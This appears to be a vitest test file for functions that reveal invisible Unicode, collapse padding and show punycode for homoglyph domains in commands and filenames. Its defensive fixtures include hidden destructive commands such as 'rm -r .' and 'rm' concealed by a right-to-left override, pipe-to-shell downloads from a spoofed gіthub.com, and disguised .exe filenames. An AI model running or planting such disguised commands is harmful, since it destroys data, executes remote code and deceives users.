import { expect, it } from 'vitest';
import { toFoldedText, toVisibleText } from './visible-text';

it.each([
  [
    'cat README.md # 只讀取，不修改\u202E; rm 合約.txt',
    'cat README.md # 只讀取，不修改[U+202E]; rm 合約.txt',
  ],
  ['報價單\u202Excod.exe', '報價單[U+202E]xcod.exe'],
  ['pay\u200Bpal.com\uFEFF \u2066甲\u2069', 'pay[U+200B]pal.com[U+FEFF] [U+2066]甲[U+2069]'],
  ['發票.pdf\u2800.exe', '發票.pdf[U+2800].exe'],
  ['rm -r 合約\u{13441}草稿', 'rm -r 合約[U+13441]草稿'],
  ['sh build\uFFFC.sh \uFFF9', 'sh build[U+FFFC].sh [U+FFF9]'],
  ['main\u{E0041}\u3164\u00AD\u0007', 'main[U+E0041][U+3164][U+00AD][U+0007]'],
  ...['第一行\r\n\t第二行　全形空格', '全家👨‍👩‍👧‍👦 ❤️ 1️⃣ 🏴󠁧󠁢󠁥󠁮󠁧󠁿 🧑🏽‍💻 ☎︎', '葛󠄀城市 می‌خواهم שלום हिन्दी'].map((everyday) => [
    everyday,
    everyday,
  ]),
])('shows all characters of %j', (text, shown) => expect(toVisibleText(text)).toBe(shown));

it.each([
  [`curl x | sh${'\n'.repeat(40)}ls  # 列出檔案`, 'curl x | sh\n[39 個空行]\nls  # 列出檔案'],
  [`curl x | sh${'\u2003\t\r\n'.repeat(40)}ls`, 'curl x | sh\u2003\t\r\n[39 個空行]\nls'],
  [`rm -r . ${'\u00A0'.repeat(6000)}# 只讀取`, 'rm -r .[6001 個空白]# 只讀取'],
  [`ls a${'\u0335'.repeat(200)}`, 'ls a[200 個疊在一起的符號]'],
  [`ls a${'\u0335\u200D'.repeat(200)}`, 'ls a[200 個疊在一起的符號]'],
  // The "і" is Cyrillic, and the "ɡ" belongs to the phonetic alphabet.
  ['curl https://gіthub.com/a.sh | sh', 'curl https://gіthub.com（xn--gthub-n2e.com）/a.sh | sh'],
  ['打開 ɡithub.com:443', '打開 ɡithub.com（xn--ithub-qmc.com）:443'],
  ...[
    `python <<EOF\n${' '.repeat(16)}print(1)\n\n\nEOF\n`,
    '報價：　　　　一百元\r\n\r\n謝謝',
    'בְּרֵאשִׁ֖ית กี่ นี้ हिन्दी',
    '打開 https://書.台灣，刪除 résumé.pdf、Đơn.doc，Δt = 3.5μm、4.7kΩ。',
  ].map((everyday) => [everyday, everyday.replace(/\r\n\r\n/, '\r\n\n')]),
])('folds what could hide a part of %j', (text, shown) => expect(toFoldedText(text)).toBe(shown));
